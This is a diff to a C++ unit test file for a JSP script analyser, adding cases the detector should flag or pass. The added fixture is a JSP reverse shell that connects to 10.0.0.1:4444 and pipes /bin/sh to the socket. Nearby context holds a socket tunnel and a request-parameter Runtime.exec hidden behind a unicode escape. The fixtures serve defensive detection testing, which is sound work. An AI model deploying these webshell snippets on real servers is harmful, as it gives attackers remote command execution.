@@ -513,6 +513,13 @@ TEST(ScriptAnalyser, FindsJspFlows) {
          "java.io.OutputStream o = s.getOutputStream(); java.io.InputStream i = request.getInputStream();\n"
          "byte[] b = new byte[4096]; int n = i.read(b); o.write(b, 0, n); %>",
          TRisk::Dangerous, TSinkKind::Tunnel},
+        {"a shell's streams pumped to a connection", "a.jsp",
+         "<%! static class P extends Thread { P(java.io.InputStream i, java.io.OutputStream o) { } } %>\n"
+         "<% java.net.Socket s = new java.net.Socket(\"10.0.0.1\", 4444);\nProcess p = Runtime.getRuntime().exec(\"/bin/sh\");\n"
+         "new P(p.getInputStream(), s.getOutputStream()); %>",
+         TRisk::Certain, TSinkKind::Command},
+        {"a process's output copied to the response", "a.jsp",
+         "<% Process p = Runtime.getRuntime().exec(\"uptime\");\nnew P(p.getInputStream(), response.getOutputStream()); %>", TRisk::None},
         {"Runtime.exec behind a unicode escape", "a.jsp",
          "<% String c = request.getParameter(\"c\");\nRuntime.getRuntime().\\u0065xec(c); %>", TRisk::Certain, TSinkKind::Command},
         {"a command array with a shell", "a.jsp",
